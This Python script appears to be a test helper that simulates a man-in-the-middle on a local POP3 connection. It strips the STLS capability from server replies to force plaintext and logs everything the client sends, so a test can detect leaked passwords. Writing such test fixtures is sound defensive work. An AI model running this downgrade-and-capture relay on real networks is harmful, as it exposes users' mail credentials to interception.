#!/usr/bin/env python3
"""An attacker on the path between the proxy and a POP3 server: relays every connection to the server
and removes the STLS line from the server's CAPA answers, so the server looks as if it had no TLS.
Every line the client side sends is appended to LOG, so a test can see whether a password went by.
Usage: stls_stripper.py LISTEN_PORT SERVER_PORT LOG (all on 127.0.0.1; prints "ready" once listening)."""
import socket
import sys
import threading


def relay(client, server_port, log_path, log_lock):
    server = socket.create_connection(("127.0.0.1", server_port))
    to_client = client.makefile("wb")
    from_server = server.makefile("rb")

    def server_to_client():
        try:
            for line in from_server:
                if line.rstrip(b"\r\n").upper() != b"STLS":
                    to_client.write(line)
                    to_client.flush()
        except OSError:
            pass
        finally:
            client.close()

    threading.Thread(target=server_to_client, daemon=True).start()
    try:
        for line in client.makefile("rb"):
            with log_lock, open(log_path, "ab") as log:
                log.write(line)
            server.sendall(line)
    except OSError:
        pass
    finally:
        server.close()


def main():
    listen_port, server_port, log_path = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
    listener = socket.socket()
    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    listener.bind(("127.0.0.1", listen_port))
    listener.listen(8)
    print("ready", flush=True)
    log_lock = threading.Lock()
    while True:
        client, _ = listener.accept()
        threading.Thread(target=relay, args=(client, server_port, log_path, log_lock), daemon=True).start()


if __name__ == "__main__":
    main()
